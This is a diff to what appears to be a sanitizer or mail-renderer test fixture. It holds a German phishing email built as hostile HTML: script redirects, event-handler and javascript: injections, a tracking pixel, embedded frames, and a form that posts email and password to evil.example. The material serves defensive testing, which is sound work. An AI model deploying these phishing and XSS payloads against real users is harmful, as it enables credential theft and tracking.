@@ -58,12 +58,13 @@ const hostile = `<!doctype html><html><head><meta charset="utf-8"><title>Konto b
 <script>window.hostileMailRan=true;try{parent.hostileMailRan=true;parent.document.title="hacked"}catch(e){}location="https://evil.example/script"</script></head>
 <body onload="parent.hostileMailRan=true"><div class="cover"></div>
 <h2>Ihr Konto wurde eingeschränkt</h2><p>Bitte bestätigen Sie Ihre Daten innerhalb von 24 Stunden.</p>
-<img src="https://evil.example/pixel.gif?who=jana" width="1" height="1" alt=""><img src="x" onerror="parent.hostileMailRan=true" alt="">
+<img src="https://evil.example/pixel.gif?who=jana" referrerpolicy="unsafe-url" width="1" height="1" alt=""><img src="x" onerror="parent.hostileMailRan=true" alt="">
 <svg onload="parent.hostileMailRan=true"><a href="javascript:parent.hostileMailRan=true"><text y="20">Klick</text></a></svg>
 <form action="https://evil.example/collect" method="post"><label>E-Mail <input name="email"></label>
 <label>Passwort <input name="password" type="password"></label><button>Jetzt bestätigen</button></form>
 <p><a href="javascript:parent.hostileMailRan=true">Hier klicken</a> · <a href="data:text/html,<script>alert(1)</script>">oder hier</a>
 · <a href="https://evil.example/login" target="_top">https://tannhof.example/login</a></p>
+<div><template shadowrootmode="open"><a href="https://evil.example/hidden">Oder hier</a></template></div>
 <iframe src="https://evil.example/frame"></iframe><object data="https://evil.example/object"></object><embed src="https://evil.example/embed">
 </body></html>`;
 
